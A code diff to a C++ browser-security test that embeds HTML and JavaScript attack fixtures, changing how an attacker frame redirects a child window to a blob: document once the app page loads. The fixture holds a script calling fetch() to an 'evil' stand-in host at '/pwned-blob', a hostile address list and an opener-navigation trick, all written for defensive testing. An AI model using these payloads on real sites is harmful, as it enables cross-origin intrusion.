@@ -140,7 +140,12 @@ addEventListener('message', function (e) { if (typeof e.data === 'string') windo
 function openAll(list) {
   list.forEach(function (address) { try { window.open(address); } catch (e) {} });
 }
-addEventListener('load', function () { report('page-ready', location.href); });
+addEventListener('load', function () {
+  report('page-ready', location.href);
+  // A window opened by another page tells its opener that it has loaded (not as a string,
+  // which the page above would take for an offered address).
+  if (window.opener) window.opener.postMessage({loaded: true}, '*');
+});
 </script><iframe src=")" + frame + R"("></iframe>)";
 }
 
@@ -223,7 +228,7 @@ TEST(PageAttack, WindowOpenOfScriptsDocumentsAndProgramsLeavesContentAlone) {
     Desktop desktop;
     // The attacker's frame offers its own blob: document to the page, opens the hostile list
     // itself, and opens a child window on the application which, as its opener, it then points
-    // at its blob: document.
+    // at its blob: document once the application's page has loaded there.
     const std::string frame = std::string(R"(<!doctype html><script>
 var blob = URL.createObjectURL(new Blob(["<script>fetch(')") + evil + R"(/pwned-blob')<\/script>"],
                                         {type: 'text/html'}));
@@ -231,7 +236,10 @@ parent.postMessage(blob, '*');
 var list = )" + js_list(hostile_addresses()) + R"(.concat([blob, 'x-quillaret-sentinel:frame']);
 list.forEach(function (address) { try { window.open(address); } catch (e) {} });
 var child = window.open(')" + app_site + R"(/child.html?opened-by-frame');
-setTimeout(function () { try { child.location = blob; } catch (e) {} }, 1500);
+addEventListener('message', function (e) {
+  if (e.source !== child || !e.data || !e.data.loaded) return;
+  try { child.location = blob; } catch (error) {}
+});
 </script>)";
     HttpServer server({
         {app_site + "/app.html", html(app_page(evil + "/frame.html"))},
